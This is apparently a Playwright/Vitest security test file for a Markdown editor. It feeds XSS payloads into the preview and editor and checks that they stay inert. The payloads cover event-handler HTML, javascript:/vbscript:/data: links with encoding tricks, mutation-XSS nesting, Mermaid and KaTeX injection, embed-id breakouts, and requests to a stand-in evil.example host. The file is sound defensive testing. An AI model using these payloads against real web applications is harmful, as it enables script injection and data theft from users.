import { mkdtempSync, rmSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { chromium, type BrowserContext, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { CHROMIUM_ARGS, CHROMIUM_PATH } from '../support/browser';
import { startServedInterface, type ServedInterface } from '../support/serve';
import { LONG, importMarkdown } from './editor-pages';

// Hostile Markdown opened in the real interface: each document is imported as a
// user would import a file, opened in the editor and poked (hover over every
// block, synthetic pointer and focus events on every element). A marker function
// must stay uncalled, no dialog may open, the page must not leave its origin, and
// no request may go to a host outside the list below.
//
// The page's content security policy is bypassed on purpose: it would block
// inline handlers by itself, and this suite checks that the interface's own
// sanitising keeps them out of the page in the first place.

const EMBED_FRAMES = /^https:\/\/(www\.youtube\.com\/embed\/[\w-]*|player\.vimeo\.com\/video\/\d*|docs\.google\.com\/viewer|gist\.github\.com\/[\w-]+)(?:[?#/]|$)/;
const FONT_HOSTS = new Set(['fonts.googleapis.com', 'fonts.gstatic.com']);

const PAYLOADS: { name: string; sentinel: string; markdown: string; rendered?: string }[] = [
  {
    name: 'raw HTML with event handlers and active elements',
    sentinel: 'Sentinel raw html',
    markdown: [
      'Sentinel raw html',
      '<img src="x" onerror="window.__pwned(\'img onerror\')">',
      '<p onclick="window.__pwned(\'p onclick\')" onmouseover="window.__pwned(\'p onmouseover\')">hover me</p>',
      '<svg onload="window.__pwned(\'svg onload\')"><circle r="5"/></svg>',
      '<details open ontoggle="window.__pwned(\'details ontoggle\')"><summary>s</summary>x</details>',
      '<script>window.__pwned(\'script element\')</script>',
      '<iframe srcdoc="<script>parent.__pwned(\'srcdoc\')</script>"></iframe>',
      '<input autofocus onfocus="window.__pwned(\'autofocus\')">',
      '<object data="javascript:window.__pwned(\'object\')"></object><embed src="https://evil.example/e.swf">',
      '<form action="https://evil.example/post"><button formaction="javascript:window.__pwned(\'formaction\')">go</button></form>',
      '<link rel="stylesheet" href="https://evil.example/x.css"><style>@import url(https://evil.example/y.css);</style>',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned(\'mxss\')">',
    ].join('\n\n'),
  },
  {
    name: 'script and data links',
    sentinel: 'Sentinel links',
    markdown: [
      'Sentinel links',
      "[markdown link](javascript:window.__pwned('md link'))",
      "[mixed case](JaVaScRiPt:window.__pwned('mixed case'))",
      "[entity](&#106;avascript:window.__pwned('entity'))",
      '<a href=" javascript:window.__pwned(\'spaced\')">spaced</a> <a href="java&#x09;script:window.__pwned(\'tab\')">tab</a>',
      "[data html](data:text/html,<script>parent.__pwned('data')</script>)",
      "![image](javascript:window.__pwned('image'))",
      '<a href="vbscript:msgbox(1)">vb</a> [reference][r]',
      "[r]: javascript:window.__pwned('reference')",
    ].join('\n\n'),
  },
  {
    name: 'diagram labels with HTML and click callbacks',
    sentinel: 'Sentinel diagrams',
    rendered: '[data-type="mermaid"] svg, .mermaid-error',
    markdown: [
      'Sentinel diagrams',
      '```mermaid',
      'flowchart TD',
      '  A["<img src=x onerror=window.__pwned(\'label img\')>"] --> B["<b onmouseover=window.__pwned(\'label b\')>bold</b>"]',
      '  click A call __pwned("click call")',
      '  click B href "javascript:window.__pwned(\'click href\')"',
      '```',
      '',
      '```mermaid',
      '%%{init: {"securityLevel": "loose", "htmlLabels": true, "secure": []}}%%',
      'flowchart LR',
      '  C["<img src=x onerror=window.__pwned(\'loose label\')>"] --> D["<a href=javascript:window.__pwned(\'label link\')>d</a>"]',
      '  click C call __pwned("loose click")',
      '  click D "javascript:window.__pwned(\'loose href\')"',
      '```',
    ].join('\n'),
  },
  {
    name: 'formulas with \\href, \\url and \\htmlData',
    sentinel: 'Sentinel formulas',
    rendered: '.block-math-inner .katex, .block-math-error',
    markdown: [
      'Sentinel formulas',
      "$$\\href{javascript:window.__pwned('href')}{click}$$",
      '$$\\htmlData{onclick=window.__pwned(1)}{x} \\htmlId{x" onmouseover="window.__pwned(2)}{y}$$',
      "Inline $\\url{javascript:window.__pwned('url')}$ and $\\htmlStyle{background:url(https://evil.example/k)}{z}$ and $\\htmlClass{a\" onclick=\"window.__pwned(3)}{w}$",
    ].join('\n\n'),
  },
  {
    name: 'embed ids breaking out of their attribute',
    sentinel: 'Sentinel embeds',
    markdown: [
      'Sentinel embeds',
      '[youtube:x" onload="window.__pwned(\'yt md\')]',
      '<div data-youtube-video data-video-id="x&quot; onload=&quot;window.__pwned(\'yt attr\')"></div>',
      '<div data-vimeo-video data-video-id="1234567890?x=1#&quot;><script>window.__pwned(\'vimeo\')</script>"></div>',
      '<div data-gist-embed data-gist-id="a/b.js&quot;></iframe><script>window.__pwned(\'gist\')</script>"></div>',
      '[gist:abc"><img src=x onerror=window.__pwned(\'gist md\')>]',
      "[pdf:javascript:window.__pwned('pdf')]",
      '[pdf:x" onload="window.__pwned(\'pdf attr\')]',
      '<div data-pdf-embed data-pdf-src="javascript:window.__pwned(\'pdf div\')"></div>',
    ].join('\n\n'),
  },
  {
    name: 'chart titles, labels and series names with markup',
    sentinel: 'Sentinel charts',
    markdown: [
      'Sentinel charts',
      `<div data-type="chart-block" data-config="${JSON.stringify({
        chartType: 'bar',
        title: "<img src=x onerror=window.__pwned('chart title')>",
        data: { labels: ["<svg onload=window.__pwned('label')>", 'B'], datasets: [{ name: "<b onmouseover=window.__pwned('series')>s</b>", values: [3, 4] }, { name: 'two', values: [1, 2] }] },
      }).replace(/"/g, '&quot;')}"></div>`,
      `<div data-type="chart-block" data-config="${JSON.stringify({
        chartType: 'pie',
        title: '</title><script>window.__pwned(1)</script>',
        data: { labels: ["<img src=x onerror=window.__pwned('pie label')>"], datasets: [{ name: 'p', values: [1] }] },
      }).replace(/"/g, '&quot;')}"></div>`,
    ].join('\n\n'),
  },
];

let served: ServedInterface;
let profileDir: string;
let context: BrowserContext;
let page: Page;
let origin: string;
const calls: string[] = [];
const dialogs: string[] = [];
const requests: string[] = [];
const popups: string[] = [];

beforeAll(async () => {
  served = await startServedInterface();
  origin = new URL(served.url).origin;
  profileDir = mkdtempSync(path.join(os.tmpdir(), 'quorvel-hostile-profile-'));
  context = await chromium.launchPersistentContext(profileDir, {
    executablePath: CHROMIUM_PATH,
    headless: true,
    args: CHROMIUM_ARGS,
    viewport: { width: 1400, height: 900 },
    bypassCSP: true,
  });
  context.on('page', (p) => popups.push(p.url()));
  await context.exposeFunction('__pwned', (tag: unknown) => {
    calls.push(String(tag));
  });
  context.on('request', (request) => requests.push(request.url()));
  page = context.pages()[0] ?? (await context.newPage());
  popups.length = 0;
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.goto(new URL('/workspace', served.url).toString());
  await page.locator('.sb-root').getByRole('button', { name: 'New document' }).waitFor({ timeout: LONG });
});

afterAll(async () => {
  await context?.close();
  await served?.stop();
  if (profileDir) rmSync(profileDir, { recursive: true, force: true });
});

function isAllowedRequest(url: string): boolean {
  if (/^(data|blob|about):/.test(url)) return true;
  const parsed = new URL(url);
  if (parsed.origin === origin) return true;
  if (FONT_HOSTS.has(parsed.hostname) && parsed.protocol === 'https:') return true;
  return EMBED_FRAMES.test(url);
}

/** Everything in the page that could run script or leave the origin. */
function inspectPage(target: Page): Promise<string[]> {
  return target.evaluate(() => {
    const problems: string[] = [];
    const scriptUrl = (value: string) => /^(javascript|vbscript|data:text\/html)/i.test(Array.from(value).filter((ch) => ch.charCodeAt(0) > 0x20).join(''));
    for (const el of Array.from(document.querySelectorAll('*'))) {
      if (el.tagName.toLowerCase() === 'script' && (el.closest('body') || !el.getAttribute('src'))) problems.push(`script element: ${el.outerHTML.slice(0, 80)}`);
      if (['object', 'embed', 'base', 'form', 'meta'].includes(el.tagName.toLowerCase()) && el.closest('body')) problems.push(`${el.tagName} element`);
      if (el.tagName.toLowerCase() === 'iframe' && el.hasAttribute('srcdoc')) problems.push('frame with srcdoc');
      for (const attr of Array.from(el.attributes)) {
        if (/^on/i.test(attr.name)) problems.push(`${el.tagName} ${attr.name}="${attr.value.slice(0, 60)}"`);
        if (['href', 'xlink:href', 'src', 'action', 'formaction', 'data', 'srcdoc'].includes(attr.name) && scriptUrl(attr.value)) problems.push(`${el.tagName} ${attr.name}="${attr.value.slice(0, 60)}"`);
      }
    }
    return problems;
  });
}

/** Moves the real pointer over every block and fires pointer and focus events at every element. */
async function poke(target: Page, root: string): Promise<void> {
  const boxes = await target.locator(`${root} > *, ${root} svg g.node, ${root} svg .edgeLabel`).evaluateAll((els) =>
    els.slice(0, 200).map((el) => {
      const r = el.getBoundingClientRect();
      return { x: r.left, y: r.top, w: r.width, h: r.height };
    }),
  );
  for (const box of boxes) {
    if (box.w <= 0 || box.h <= 0 || box.y < 0 || box.y > 880) continue;
    for (const [fx, fy] of [[0.5, 0.5], [0.25, 0.5], [0.75, 0.5]]) await target.mouse.move(box.x + box.w * fx, box.y + box.h * fy, { steps: 2 });
  }
  await target.evaluate((selector) => {
    const scope = document.querySelector(selector);
    if (!scope) return;
    for (const el of Array.from(scope.querySelectorAll('*'))) {
      for (const type of ['mouseover', 'mouseenter', 'mousemove', 'focus', 'focusin', 'toggle', 'load', 'error']) el.dispatchEvent(new Event(type, { bubbles: false }));
      // Follows links only where a script address survived: normal links would open tabs.
      const href = el.getAttribute('href') ?? el.getAttribute('xlink:href');
      if (href !== null && !/^(https?:|mailto:|#|\/|$)/i.test(href.trim())) (el as HTMLElement).dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      if (el.closest('svg') && el.matches('g.node, g.node *')) el.dispatchEvent(new MouseEvent('click', { bubbles: true }));
    }
  }, root);
  // Images that fail to load report it asynchronously: wait until all have settled.
  await target.waitForFunction(() => Array.from(document.images).every((img) => img.complete), undefined, { timeout: LONG });
  await target.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));
}

describe('hostile documents in the browser', () => {
  it('the watch itself catches an unsafe rendering (control)', async () => {
    const before = calls.length;
    await page.evaluate(() => {
      const probe = document.createElement('div');
      probe.id = 'hostile-control';
      probe.innerHTML = '<img src="x-control" onerror="window.__pwned(\'control\')">';
      document.body.append(probe);
    });
    await expect.poll(() => calls.slice(before), { timeout: LONG }).toEqual(['control']);
    expect(await inspectPage(page)).toEqual(['IMG onerror="window.__pwned(\'control\')"']);
    await page.evaluate(() => document.getElementById('hostile-control')?.remove());
    calls.length = 0;
  });

  it.each(PAYLOADS)('$name stays inert in the preview and in the editor', async ({ name, sentinel, markdown, rendered }) => {
    calls.length = 0;
    dialogs.length = 0;
    requests.length = 0;

    const preview: string[] = [];
    const documentId = await importMarkdown(page, `${name.replace(/\W+/g, '-')}.md`, markdown, async (target) => {
      await target.getByTestId('preview-content').getByText(sentinel).waitFor({ timeout: LONG });
      await poke(target, '[data-testid="preview-content"]');
      preview.push(...(await inspectPage(target)));
    });
    expect(preview).toEqual([]);
    expect(documentId).toMatch(/^doc_/);
    // The document really opened: its first paragraph is in the editor.
    await page.locator('.ProseMirror', { hasText: sentinel }).waitFor({ timeout: LONG });
    if (rendered) await page.locator(rendered).first().waitFor({ timeout: LONG });
    await page.waitForFunction(() => !document.querySelector('.ProseMirror')?.textContent?.includes('Loading diagram...'), undefined, { timeout: LONG });
    await poke(page, '.ProseMirror');

    expect(await inspectPage(page)).toEqual([]);
    expect(calls).toEqual([]);
    expect(dialogs).toEqual([]);
    expect(popups).toEqual([]);
    expect(new URL(page.url()).origin).toBe(origin);
    expect(requests.filter((url) => !isAllowedRequest(url))).toEqual([]);
    // Frames that do reach an embed player carry nothing that broke out of the id.
    const frames = await page.locator('.ProseMirror iframe').evaluateAll((els) => els.map((el) => el.getAttribute('src') ?? ''));
    for (const src of frames) {
      expect(src).toMatch(EMBED_FRAMES);
      if (!src.startsWith('https://docs.google.com/')) expect(decodeURIComponent(src)).not.toMatch(/["'<> ]/);
    }
  });
});
